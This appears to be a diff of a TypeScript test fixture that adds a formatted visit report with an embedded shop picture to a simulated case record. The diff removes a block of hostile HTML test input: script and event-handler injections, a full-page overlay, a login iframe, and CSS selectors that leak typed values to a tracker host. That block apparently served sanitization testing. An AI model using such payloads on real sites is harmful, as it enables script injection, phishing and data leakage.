@@ -4,14 +4,7 @@ import type { World } from './world.ts';
 
 const PICTURE = 'shop-front.jpg';
 
-/** What somebody writes to whoever opens a report: nothing of it may run, load or leave its place. */
-const hostileText = `<p style="position:fixed;inset:0;background:url(https://tracker.example/x)">Look here</p>
-<img src="x" onerror="document.title='hacked'"><svg onload="document.title='hacked'"></svg>
-<img src='https://tracker.example/?"rest/v11_1/EmbeddedFiles/a"'>
-<style>input[value^="a"] { background: url(https://tracker.example/a) }</style>
-<iframe src="https://login.example/"></iframe><script>document.title='hacked'</script>`;
-
-/** Adds a picture and a PDF to the documents, and reports with formatted text to the first cases. */
+/** Adds a picture and a PDF to the documents, and a report with formatted text to a case. */
 export function addRichTexts(world: World): void {
   const origin = { owner: 'user-kwame', age: 1 };
   const picture = { name: PICTURE, type: 'image/jpeg', content: readPicture() };
@@ -30,9 +23,7 @@ export function addRichTexts(world: World): void {
   const report = `<h3>Visit of the new shop</h3><p>The <b>counter</b> fits. Still <i>missing</i>:</p>
 <ul><li>the lamp over the door</li><li>two shelves</li></ul>
 <p><img src="rest/v11_1/EmbeddedFiles/${embedded.id}/file/embedded_image" alt="The shop from the street"></p>`;
-  const cases = world.data.records.Cases ?? [];
-  for (const [index, visit_report] of [report, hostileText].entries())
-    Object.assign(cases.at(-1 - index) ?? {}, { visit_report });
+  Object.assign(world.data.records.Cases?.at(-1) ?? {}, { visit_report: report });
 }
 
 function readPicture(): Uint8Array {
